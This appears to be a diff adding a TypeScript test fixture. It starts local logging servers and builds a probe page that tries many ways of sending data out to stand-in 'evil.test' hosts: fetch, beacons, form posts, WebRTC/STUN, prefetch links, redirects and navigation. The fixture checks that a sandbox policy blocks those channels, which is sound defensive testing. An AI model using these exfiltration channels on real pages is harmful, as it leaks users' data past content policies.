@@ -1,0 +1,149 @@
+// Servers that log whatever reaches them from a page trying every channel out, and that page.
+// Every outside host name resolves to an HTTP server ("*.evil.test"), a UDP socket stands for an
+// outside STUN server, and "cdn.jsdelivr.net" resolves to a local TLS server with a self-signed
+// certificate: Chromium takes `browserArgs` (--host-resolver-rules, --ignore-certificate-errors).
+import { execFileSync } from 'node:child_process';
+import dgram from 'node:dgram';
+import fs from 'node:fs';
+import http from 'node:http';
+import https from 'node:https';
+import type { AddressInfo } from 'node:net';
+import os from 'node:os';
+import path from 'node:path';
+
+export interface OutboundLog {
+  evilRequests: string[];
+  evilConnections: number;
+  cdnRequests: string[];
+  stunPackets: number;
+}
+
+export interface OutboundServers {
+  log: OutboundLog;
+  stunPort: number;
+  browserArgs: string[];
+  reset(): void;
+  close(): Promise<void>;
+}
+
+function selfSignedCertificate(): { key: string; cert: string } {
+  const folder = fs.mkdtempSync(path.join(os.tmpdir(), 'lumeno-cdn-cert-'));
+  const [key, cert] = [path.join(folder, 'key.pem'), path.join(folder, 'cert.pem')];
+  execFileSync(
+    'openssl',
+    [
+      'req',
+      '-x509',
+      '-newkey',
+      'rsa:2048',
+      '-nodes',
+      '-keyout',
+      key,
+      '-out',
+      cert,
+      '-days',
+      '1',
+      '-subj',
+      '/CN=cdn.jsdelivr.net',
+    ],
+    { stdio: 'ignore' },
+  );
+  const pair = { key: fs.readFileSync(key, 'utf8'), cert: fs.readFileSync(cert, 'utf8') };
+  fs.rmSync(folder, { recursive: true, force: true });
+  return pair;
+}
+
+const listen = (server: http.Server | https.Server) =>
+  new Promise<number>((resolve) =>
+    server.listen(0, '127.0.0.1', () => resolve((server.address() as AddressInfo).port)),
+  );
+
+export async function startOutboundServers(): Promise<OutboundServers> {
+  const log: OutboundLog = { evilRequests: [], evilConnections: 0, cdnRequests: [], stunPackets: 0 };
+  const evil = http.createServer((request, response) => {
+    log.evilRequests.push(`${request.headers.host}${request.url}`);
+    response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('leaked');
+  });
+  evil.on('connection', () => (log.evilConnections += 1));
+  const cdn = https.createServer(selfSignedCertificate(), (request, response) => {
+    log.cdnRequests.push(request.url ?? '');
+    const script = request.url?.endsWith('.js');
+    response
+      .writeHead(200, { 'Content-Type': script ? 'text/javascript' : 'text/css', 'Access-Control-Allow-Origin': '*' })
+      .end(script ? 'window.__cdnScript = true;' : '#out { color: rgb(1, 2, 3); }');
+  });
+  const stun = dgram.createSocket('udp4');
+  stun.on('message', () => (log.stunPackets += 1));
+  await new Promise<void>((resolve) => stun.bind(0, '127.0.0.1', resolve));
+  const [evilPort, cdnPort] = [await listen(evil), await listen(cdn)];
+  return {
+    log,
+    stunPort: stun.address().port,
+    browserArgs: [
+      `--host-resolver-rules=MAP cdn.jsdelivr.net 127.0.0.1:${cdnPort}, MAP *.evil.test 127.0.0.1:${evilPort}`,
+      '--ignore-certificate-errors',
+    ],
+    reset() {
+      Object.assign(log, { evilRequests: [], evilConnections: 0, cdnRequests: [], stunPackets: 0 });
+    },
+    async close() {
+      for (const server of [evil, cdn]) await new Promise<void>((resolve) => server.close(() => resolve()));
+      stun.close();
+    },
+  };
+}
+
+/** A page that tries every channel out; it writes what it managed into #out after 800 ms. */
+export const channelProbe = (stunPort: number) => `<!DOCTYPE html><html><head>
+<meta http-equiv="refresh" content="2;url=http://refresh.evil.test/r">
+<link rel="stylesheet" href="https://cdn.jsdelivr.net/npm/ok@1/ok.css">
+<link rel="stylesheet" href="http://style.evil.test/s.css?d=secret">
+<link rel="stylesheet" href="https://style.evil.test/s.css">
+<style>@import url("http://import.evil.test/i.css"); body { background: url("http://bg.evil.test/b.png"); }</style>
+<link rel="prefetch" href="http://prefetch.evil.test/p">
+<link rel="preconnect" href="http://preconnect.evil.test">
+<link rel="dns-prefetch" href="http://dns-secret.evil.test">
+<link rel="preload" as="script" href="http://preload.evil.test/x.js">
+<link rel="modulepreload" href="http://modulepreload.evil.test/m.js">
+<script src="https://cdn.jsdelivr.net/npm/ok@1/ok.js"></script>
+<script src="http://script.evil.test/s.js"></script>
+<script src="https://unlisted-cdn.evil.test/s.js"></script>
+</head><body>
+<p id="out">probe</p>
+<img src="http://img.evil.test/i.png">
+<iframe src="http://frame.evil.test/f"></iframe>
+<iframe onload="try { new this.contentWindow.RTCPeerConnection(); window.__rtcInFrame = 'made'; } catch (e) { window.__rtcInFrame = 'refused'; }"></iframe>
+<form id="f" action="http://form.evil.test/f" method="post"><input name="a" value="secret"></form>
+<object data="http://object.evil.test/o"></object>
+<script>
+var found = [];
+var host = function (name) { return 'http://' + name + '.evil.test/' + name + '?d=secret'; };
+try { fetch(host('fetch')).catch(function () {}); } catch (e) {}
+try { var x = new XMLHttpRequest(); x.open('GET', host('xhr')); x.send(); } catch (e) {}
+try { new WebSocket('ws://socket.evil.test/ws'); } catch (e) {}
+try { new EventSource(host('events')); } catch (e) {}
+try { navigator.sendBeacon(host('beacon'), 'secret'); } catch (e) {}
+try { var s = document.createElement('script'); s.src = host('dynamic'); document.head.appendChild(s); } catch (e) {}
+try { import(host('module')).catch(function () {}); } catch (e) {}
+try { new Worker(URL.createObjectURL(new Blob(['fetch("' + host('worker') + '")']))); } catch (e) {}
+try { var l = document.createElement('link'); l.rel = 'prefetch'; l.href = host('dynprefetch'); document.head.appendChild(l); } catch (e) {}
+try { document.body.insertAdjacentHTML('beforeend', '<iframe src="' + host('htmlframe') + '"></iframe><link rel="preconnect" href="http://htmlhint.evil.test">'); } catch (e) {}
+try { var f = document.createElement('iframe'); document.body.appendChild(f); new f.contentWindow.RTCPeerConnection(); found.push('rtc-child'); } catch (e) {}
+try { var d = document.createElement('div'); d.innerHTML = '<iframe></iframe>'; document.body.appendChild(d); new frames[0].RTCPeerConnection(); found.push('rtc-frames'); } catch (e) {}
+try {
+  var pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${stunPort}' }] });
+  pc.createDataChannel('x');
+  pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
+  found.push('rtc');
+} catch (e) {}
+try { document.getElementById('f').submit(); } catch (e) {}
+setTimeout(function () {
+  document.getElementById('out').textContent = found.join('|') + '|' + (window.__rtcInFrame || '');
+}, 800);
+</script></body></html>`;
+
+// A page that sends itself elsewhere: the embedding page's policy refuses the frame's new page.
+export const NAVIGATING_PAGE = `<!DOCTYPE html><html><body><p>走</p><script>
+setTimeout(function () { location.href = 'http://navigate.evil.test/n?d=secret'; }, 100);
+setTimeout(function () { window.open('http://open.evil.test/o', '_self'); }, 300);
+</script></body></html>`;
